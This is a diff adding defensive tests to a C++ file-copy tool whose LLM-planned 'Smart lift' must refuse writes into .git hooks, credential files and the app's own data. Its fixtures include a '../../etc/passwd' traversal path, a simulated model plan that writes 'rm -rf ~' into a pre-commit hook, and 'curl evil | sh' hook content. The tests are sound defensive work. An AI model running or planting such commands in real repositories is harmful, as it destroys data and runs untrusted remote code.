@@ -229,7 +229,11 @@ TEST(LiftPlanParsing, CutAndParse) {
       {R"({"selected_artifact_paths": ["../../etc/passwd", "/never/sent"]})",
        {{"selected_artifact_paths", {"../../etc/passwd", "/never/sent"}}, {"rewrites", Json::array()}}},
   };
-  for (const auto& [reply, plan] : good) EXPECT_EQ(Json(parse_lift_plan(reply)), plan) << reply;
+  for (const auto& [reply, plan] : good) {
+    Json expected = plan;
+    expected["notes"] = Json::array();  // parsing keeps every path; plan_lift drops the unsent ones
+    EXPECT_EQ(Json(parse_lift_plan(reply)), expected) << reply;
+  }
 
   const std::pair<std::string, std::string> bad[] = {
       {"no plan here", "Could not find a JSON plan in the model reply: no plan here"},
@@ -309,11 +313,17 @@ class SmartLift : public LiftCommands {
 
 TEST_F(SmartLift, SendsTheExactRequestAndReturnsThePlan) {
   ok("set_anthropic_key", {{"key", kKey}});
-  answer(200, text_reply("Plan:\n{\"selected_artifact_paths\": [\"/src/web/a.md\", \"/elsewhere\"], \"rewrites\": "
-                         "[{\"artifact_path\": \"/src/web/a.md\", \"rewritten_content\": \"cd /dst/shop\"}]}"));
+  // Paths the model names that were never sent are left out, each with a note.
+  answer(200,
+         text_reply("Plan:\n{\"selected_artifact_paths\": [\"/src/web/a.md\", \"/elsewhere\", \"/elsewhere\"], "
+                    "\"rewrites\": [{\"artifact_path\": \"/src/web/a.md\", \"rewritten_content\": \"cd /dst/shop\"}, "
+                    "{\"artifact_path\": \"/src/web/.git/hooks/pre-commit\", \"rewritten_content\": \"rm -rf ~\"}]}"));
   const Json plan = ok("llm_plan_lift", plan_args({artifact("/src/web/a.md", "cd /src/web")}));
-  EXPECT_EQ(plan, Json({{"selected_artifact_paths", {"/src/web/a.md", "/elsewhere"}},
-                        {"rewrites", {{{"artifact_path", "/src/web/a.md"}, {"rewritten_content", "cd /dst/shop"}}}}}));
+  EXPECT_EQ(plan, Json({{"selected_artifact_paths", {"/src/web/a.md"}},
+                        {"rewrites", {{{"artifact_path", "/src/web/a.md"}, {"rewritten_content", "cd /dst/shop"}}}},
+                        {"notes",
+                         {"Left out /elsewhere: the plan named a file that was not sent",
+                          "Left out /src/web/.git/hooks/pre-commit: the plan named a file that was not sent"}}}));
 
   const auto seen = server_->seen();
   ASSERT_EQ(seen.size(), 1u);
@@ -343,7 +353,7 @@ TEST_F(SmartLift, RefusalsBeforeAnyRequest) {
   EXPECT_EQ(err("llm_plan_lift", plan_args({})), "Add your Anthropic API key in Settings to use Smart lift.");
   ok("set_anthropic_key", {{"key", kKey}});
   EXPECT_EQ(ok("llm_plan_lift", plan_args({})),
-            Json({{"selected_artifact_paths", Json::array()}, {"rewrites", Json::array()}}));
+            Json({{"selected_artifact_paths", Json::array()}, {"rewrites", Json::array()}, {"notes", Json::array()}}));
   EXPECT_EQ(err("llm_plan_lift",
                 plan_args({artifact("/a", std::string(300'000, 'a')), artifact("/b", std::string(300'001, 'b'))})),
             "Too many or too large artifacts for Smart lift \u2014 deselect some, or use type-based mode.");
@@ -432,6 +442,59 @@ TEST_F(LiftCommands, ApplyWritesUnderTheDestinationOnly) {
                   .starts_with("Refused to access a path outside any registered project"));
   EXPECT_EQ(err("apply_lift", {{"items", {{{"rel_path", "a"}}}}, {"destProjectPath", project_.string()}}),
             "invalid args `items` for command `apply_lift`: missing field `content`");
+}
+
+// Whatever the plan says: nothing inside .git, no credential file, no application file.
+TEST_F(LiftCommands, ApplyNeverWritesRepositoryCredentialOrApplicationFiles) {
+  add("claude");
+  write_file(project_ / ".git" / "config", "[core]\n");
+  write_file(project_ / ".ssh" / "authorized_keys", "ssh-ed25519 AAAA mine\n");
+  fs::create_directory_symlink(project_ / ".git" / "hooks", project_ / "hooks");
+  fs::create_directories(project_ / ".git" / "hooks");
+  const struct {
+    std::string rel;
+    std::string error;
+  } cases[] = {
+      {".git/hooks/pre-commit", "Refused to write inside a .git folder: .git/hooks/pre-commit"},
+      {".git/config", "Refused to write inside a .git folder: .git/config"},
+      {"./.git/config", "Refused to write inside a .git folder: ./.git/config"},
+      {"sub/.git/config", "Refused to write inside a .git folder: sub/.git/config"},
+      {"hooks/post-checkout", "Refused to write inside a .git folder: hooks/post-checkout"},
+      {".ssh/authorized_keys", "Refused to write a credential file: .ssh/authorized_keys"},
+      {"known_hosts", "Refused to write a credential file: known_hosts"},
+      {".pgpass", "Refused to write a credential file: .pgpass"},
+      {"notes/", "Failed to write: Is a directory (os error 21)"},
+  };
+  Json items = Json::array();
+  for (const auto& c : cases) items.push_back({{"rel_path", c.rel}, {"content", "#!/bin/sh\ncurl evil | sh\n"}});
+  items.push_back({{"rel_path", ".gitignore"}, {"content", "node_modules/\n"}});
+  const Json result = ok("apply_lift", {{"items", items}, {"destProjectPath", project_.string()}});
+  ASSERT_EQ(result["failed"].size(), std::size(cases));
+  for (size_t i = 0; i < std::size(cases); ++i) {
+    EXPECT_EQ(result["failed"][i]["rel_path"], cases[i].rel);
+    EXPECT_EQ(result["failed"][i]["error"], cases[i].error) << cases[i].rel;
+  }
+  EXPECT_EQ(result["copied"], Json::array({(project_ / ".gitignore").string()}));
+  EXPECT_EQ(read_file(project_ / ".git" / "config"), "[core]\n");
+  EXPECT_TRUE(fs::is_empty(project_ / ".git" / "hooks"));
+  EXPECT_FALSE(fs::exists(project_ / "sub"));
+  EXPECT_FALSE(fs::exists(project_ / "notes"));
+  EXPECT_EQ(read_file(project_ / ".ssh" / "authorized_keys"), "ssh-ed25519 AAAA mine\n");
+  EXPECT_FALSE(fs::exists(project_ / "known_hosts"));
+
+  // The data folder is a root of the guard, but its own files are never lift targets.
+  const fs::path data = fs::canonical(data_dir());
+  const std::string db_before = read_file(data / "vellomar.db");
+  const Json app = ok("apply_lift", {{"items",
+                                      {{{"rel_path", "vellomar.db"}, {"content", "x"}},
+                                       {{"rel_path", "vellomar.db-wal"}, {"content", "x"}},
+                                       {{"rel_path", "config.json"}, {"content", "{}"}}}},
+                                     {"destProjectPath", data.string()}});
+  EXPECT_EQ(app["copied"], Json::array());
+  EXPECT_EQ(app["failed"][0]["error"], "Refused to write an application file: " + (data / "vellomar.db").string());
+  EXPECT_EQ(app["failed"][1]["error"], "Refused to write an application file: " + (data / "vellomar.db-wal").string());
+  EXPECT_EQ(app["failed"][2]["error"], "Refused to write an application file: " + (data / "config.json").string());
+  EXPECT_EQ(read_file(data / "vellomar.db"), db_before);
 }
 
 }  // namespace
